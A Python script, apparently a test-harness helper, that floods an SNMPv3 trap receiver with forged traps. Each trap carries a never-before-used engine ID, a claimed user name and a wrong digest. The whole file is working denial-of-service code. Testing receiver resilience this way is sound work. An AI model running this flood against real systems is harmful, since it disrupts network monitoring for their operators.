#!/usr/bin/python3
"""Floods a trap receiver with forged SNMPv3 traps, each from an engine ID
never used before, claiming a user of the receiver, with a digest that is
wrong.

Usage: snmp_v3_trap_flood.py IP PORT USER SECONDS
Prints READY 0, then "SENT <count>" when done.
"""
import os
import sys
import time

from snmp_ber import integer, tlv, udp_socket


def trap(engine, user, msgid):
    header = tlv(0x30, integer(msgid) + integer(65507) + tlv(0x04, b"\x01") + integer(3))
    usm = tlv(0x30, tlv(0x04, engine) + integer(1) + integer(100) + tlv(0x04, user)
              + tlv(0x04, bytes(12)) + tlv(0x04, b""))
    pdu = tlv(0xA7, integer(msgid) + integer(0) + integer(0) + tlv(0x30, b""))
    scoped = tlv(0x30, tlv(0x04, engine) + tlv(0x04, b"") + pdu)
    return tlv(0x30, integer(3) + header + tlv(0x04, usm) + scoped)


def main():
    ip, port, user, seconds = sys.argv[1], int(sys.argv[2]), sys.argv[3].encode(), float(sys.argv[4])
    sock = udp_socket()
    print("READY 0", flush=True)
    prefix = b"\x80\x00\x1f\x88\x80" + os.urandom(3)
    sent = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        for _ in range(200):
            engine = prefix + sent.to_bytes(4, "big")
            try:
                sock.sendto(trap(engine, user, sent & 0x7FFFFFFF), (ip, port))
            except OSError:
                pass
            sent += 1
    print("SENT %d" % sent, flush=True)


if __name__ == "__main__":
    main()
